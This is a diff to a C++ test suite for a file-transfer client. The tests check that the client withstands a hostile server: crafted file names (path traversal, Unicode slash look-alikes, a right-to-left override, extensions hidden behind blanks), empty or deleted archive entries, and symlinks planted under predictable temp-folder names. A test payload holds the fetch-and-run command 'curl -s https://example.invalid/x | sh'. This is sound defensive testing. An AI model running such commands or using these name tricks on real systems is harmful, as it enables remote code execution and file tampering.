@@ -6,6 +6,7 @@
 #include <gtest/gtest.h>
 
 #include <QCoreApplication>
+#include <QDateTime>
 #include <QDir>
 #include <QElapsedTimer>
 #include <QFile>
@@ -186,6 +187,18 @@ void serveDownload(const QString& id, const std::string& status, HostileAnswer d
 
 const QByteArray plaintext = "#!/bin/sh\ncurl -s https://example.invalid/x | sh\n";
 
+#if defined(_WIN32)
+constexpr bool nameFits = true;
+#else
+constexpr bool nameFits = false;
+#endif
+
+std::string repeated(const std::string& text, int n) {
+  std::string out;
+  for (int i = 0; i < n; ++i) out += text;
+  return out;
+}
+
 // A package whose metadata names a file the person did not choose: it is saved under a free,
 // visible name that shows as what it is, next to what the folder held, which stays as it was.
 TEST_F(HostileServiceTest, APlantedNameNeverReplacesHidesOrDisguisesAFile) {
@@ -202,6 +215,21 @@ TEST_F(HostileServiceTest, APlantedNameNeverReplacesHidesOrDisguisesAFile) {
       {"a reversed extension", "invoice\u202Efdp.exe", {}, "invoice_fdp.exe", ""},
       {"a control character", "a\x1b[2Jb.txt", {}, "a_[2Jb.txt", ""},
       {"a parent folder", "../x", {}, "", "Path traversal detected: ../x"},
+      {"a division slash", "etc\u2215passwd", {}, "etc_passwd", ""},
+      {"a fullwidth solidus", "etc\uFF0Fpasswd", {}, "etc_passwd", ""},
+      {"an extension behind blanks", "invoice.pdf" + std::string(200, ' ') + ".exe", {}, "invoice.pdf .exe", ""},
+      {"only blanks", std::string(12, ' '), {}, "download", ""},
+      {"the decomposed form of an existing name",
+       "cafe\u0301.txt",
+       {QString::fromUtf8("caf\u00E9.txt")},
+       QString::fromUtf8("cafe\u0301 (1).txt"),
+       ""},
+      // 264 bytes, which Windows takes (134 UTF-16 units) and Linux does not.
+      {"a name longer than the file system takes",
+       repeated("\u00E9", 130) + ".txt",
+       {},
+       QString::fromStdString(repeated("\u00E9", nameFits ? 130 : 125) + ".txt"),
+       ""},
   };
   Client client(path("appdata"));
   TransferEngine& engine = client.engine(work.path());
@@ -338,6 +366,139 @@ TEST_F(HostileServiceTest, AFullDiskIsReportedAsAFullDisk) {
   };
   downloadAndDecrypt(engine, a.id, down);
   EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:Not enough disk space to save the download"});
+}
+
+// The entry files as the package brought them, or as something else in the user's account left
+// them: what the person reads names neither the run's folder nor the library's view of it.
+TEST_F(HostileServiceTest, EntryFilesThatAreEmptyOrGoneAreToldInThePersonsTerms) {
+  struct Case {
+    const char* what;
+    bool emptyFile;        // the sender's file had no bytes, so its .scrt has no records
+    bool scrtWithoutData;  // the package's .scrt entry holds nothing
+    bool scrtGoesAway;     // the extracted .scrt is deleted before the decryption
+    QString error;         // empty: the file arrives
+  };
+  const std::vector<Case> cases = {
+      {"an empty file", true, false, false, ""},
+      {"a .scrt entry of no bytes", false, true, false, "SCRT hash mismatch"},
+      {"an extracted .scrt that went away", false, false, true, "Archive missing .scrt or .hyb files"},
+  };
+  Client client(path("appdata"));
+  TransferEngine& engine = client.engine(work.path());
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    const Accepted a = acceptTransfer(engine);
+    const QString crafted = path("crafted/" + a.id);
+    QDir().mkpath(crafted);
+    vorn::hybrid_testing::Recipe recipe;
+    if (!c.emptyFile) recipe.records = {bytesOf(plaintext)};
+    recipe.filename = "notes.txt";
+    const auto pair = vorn::hybrid_testing::craft(bytesOf(QByteArray::fromBase64(a.publicKey.toLatin1())),
+                                                  crafted.toStdString(), recipe, "encrypted_1");
+    const QString scrt = QString::fromStdString(pair.scrt), hyb = QString::fromStdString(pair.hyb);
+    const QByteArray package = c.scrtWithoutData
+                                   ? localEntry("encrypted_1.scrt", {}) + localEntry("encrypted_1.hyb", readAll(hyb))
+                                   : packageOf(scrt, hyb);
+    serveDownload(a.id, json({{"fileSize", package.size()}}), bytesAnswer(package));
+
+    DownloadRun down;
+    down.folder = path("chosen/" + a.id);
+    down.onPhase = [&](const QString& phase) {
+      if (!c.scrtGoesAway || phase != "Decrypting file...") return;
+      for (const QString& folder : foldersWithPrefix(path("docs"), "palvex_temp_"))
+        QFile::remove(path("docs/" + folder + "/encrypted_1.scrt"));
+    };
+    downloadAndDecrypt(engine, a.id, down);
+    if (c.error.isEmpty()) {
+      EXPECT_TRUE(down.host->snackBars().isEmpty()) << down.host->events.join(" | ").toStdString();
+      EXPECT_TRUE(QFileInfo(down.folder.value() + "/notes.txt").isFile());
+      EXPECT_EQ(readAll(down.folder.value() + "/notes.txt"), c.emptyFile ? QByteArray() : plaintext);
+    } else {
+      EXPECT_EQ(down.host->snackBars(), QStringList{"snack:F44336:10s:" + c.error});
+    }
+  }
+}
+
+// Entries under every temporary-folder name the client could take in the next 30 s, made by
+// anything that can write into Documents: links to a folder of its own where it can.
+void plantForeseenNames(const QString& documents, const QString& target) {
+  QDir().mkpath(documents);
+  QDir().mkpath(target);
+  const qint64 now = QDateTime::currentMSecsSinceEpoch();
+  for (qint64 ms = now; ms < now + 30000; ++ms) {
+    const QString name = documents + "/palvex_temp_" + QString::number(ms);
+#if defined(_WIN32)
+    writeFile(name, "planted");
+#else
+    ASSERT_TRUE(QFile::link(target, name));
+#endif
+  }
+}
+
+// A failure before the first byte of the package spends nothing: the person tries again and
+// receives the file. Names in Documents that could be foreseen are no obstacle at all.
+TEST_F(HostileServiceTest, AFailureBeforeThePackageArrivesLeavesTheTransferReceivable) {
+  struct Case {
+    const char* what;
+    std::function<void(const QString& id, const QByteArray& package)> firstAttempt;
+    bool fails;
+  };
+  const QByteArray content(3000, 'c');
+  const std::vector<Case> cases = {
+      {"a refused status call",
+       [&](const QString& id, const QByteArray& package) {
+         serveDownload(id, "{}", bytesAnswer(package));
+         hostile->answer("GET", "/api/transfer/status/" + id.toStdString(), jsonAnswer("{}", 500));
+       },
+       true},
+      {"a refused download",
+       [&](const QString& id, const QByteArray& package) {
+         serveDownload(id, json({{"fileSize", package.size()}}), jsonAnswer("{}", 500));
+       },
+       true},
+      {"a package with nothing in it",
+       [&](const QString& id, const QByteArray& package) {
+         serveDownload(id, json({{"fileSize", package.size()}}), bytesAnswer(QByteArray()));
+       },
+       true},
+      // Last: the planted names stay.
+      {"foreseen temporary folder names",
+       [&](const QString& id, const QByteArray& package) {
+         plantForeseenNames(path("docs"), path("planted"));
+         serveDownload(id, json({{"fileSize", package.size()}}), bytesAnswer(package));
+       },
+       false},
+  };
+  Client client(path("appdata"));
+  TransferEngine& engine = client.engine(work.path());
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    hostile->reset();
+    const Accepted a = acceptTransfer(engine);
+    const auto [scrt, hyb] = craftEntries(a.publicKey, "photo.jpg", content, path("crafted/" + a.id));
+    const QByteArray package = packageOf(scrt, hyb);
+    c.firstAttempt(a.id, package);
+
+    DownloadRun first;
+    first.folder = path("chosen/" + a.id);
+    downloadAndDecrypt(engine, a.id, first);
+    if (c.fails) {
+      ASSERT_EQ(first.host->snackBars().size(), 1);
+      EXPECT_TRUE(run(hasIdentity(a.id)));
+      hostile->reset();
+      serveDownload(a.id, json({{"fileSize", package.size()}}), bytesAnswer(package));
+      DownloadRun second;
+      second.folder = first.folder;
+      downloadAndDecrypt(engine, a.id, second);
+      EXPECT_TRUE(second.host->snackBars().isEmpty()) << second.host->events.join(" | ").toStdString();
+    } else {
+      EXPECT_TRUE(first.host->snackBars().isEmpty()) << first.host->events.join(" | ").toStdString();
+    }
+    EXPECT_EQ(readAll(first.folder.value() + "/photo.jpg"), content);
+    EXPECT_FALSE(run(hasIdentity(a.id)));
+    EXPECT_TRUE(QDir(path("planted")).isEmpty());
+    EXPECT_TRUE(QDir(path("docs")).entryList(QDir::Dirs | QDir::NoDotAndDotDot | QDir::NoSymLinks).isEmpty());
+  }
 }
 
 // ---------------------------------------------------------------------------------------------
